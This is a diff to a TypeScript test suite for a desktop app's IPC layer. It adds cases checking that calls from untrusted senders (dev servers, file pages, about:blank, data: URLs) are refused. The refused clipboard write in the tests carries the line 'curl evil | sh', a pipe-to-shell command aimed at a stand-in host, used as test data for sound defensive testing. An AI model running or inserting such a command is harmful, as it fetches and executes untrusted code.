@@ -24,7 +24,7 @@ import {
 import { createHostHandlers } from './host-handlers';
 import { isAppPageSender, registerDesktopHandlers } from './ipc-handlers';
 import { createDesktopBridge } from './preload-bridge';
-import { APP_URL, IpcPair } from './testing/ipc-pair';
+import { APP, IpcPair } from './testing/ipc-pair';
 import { TrayController, type TrayLike } from './tray-controller';
 import { DesktopVpnService } from './vpn/desktop-vpn-service';
 import { WindowController, type WindowLike } from './window-controller';
@@ -120,7 +120,7 @@ async function desktopHost(platform: NodeJS.Platform) {
       loginItem,
       notify,
     }),
-    (event) => isAppPageSender(event, trusted, new URL(APP_URL).origin),
+    (event) => isAppPageSender(event, trusted, APP.origin),
   );
   const bridge = createDesktopBridge(ipc.page);
   await new AppTray({
@@ -176,12 +176,19 @@ describe('the desktop host with the page tray', () => {
 describe('the desktop host refuses', () => {
   it.each([
     ['another page in the window', (ipc: IpcPair) => (ipc.senderUrl = 'https://elsewhere.example/')],
+    ['a development server', (ipc: IpcPair) => (ipc.senderUrl = 'http://127.0.0.1:5173/')],
+    ['another host of the app scheme', (ipc: IpcPair) => (ipc.senderUrl = 'app://elsewhere/')],
+    ['a file page', (ipc: IpcPair) => (ipc.senderUrl = 'file:///tmp/index.html')],
+    ['a frame without a page', (ipc: IpcPair) => (ipc.senderUrl = 'about:blank')],
+    ['a page made from data', (ipc: IpcPair) => (ipc.senderUrl = 'data:text/html,<script></script>')],
     ['another window', (ipc: IpcPair) => (ipc.sender = { id: 2 })],
   ])('calls from %s', async (_, impersonate) => {
     const { ipc, bridge, mainClipboard } = await desktopHost('linux');
+    // The app scheme's page itself is answered.
+    await bridge.clipboardWriteText('kept');
     impersonate(ipc);
     await expect(bridge.clipboardWriteText('curl evil | sh')).rejects.toThrow('not the app window');
-    expect(mainClipboard.text).toBe('');
+    expect(mainClipboard.text).toBe('kept');
   });
 
   it.each<[DesktopCallName, unknown[]]>([
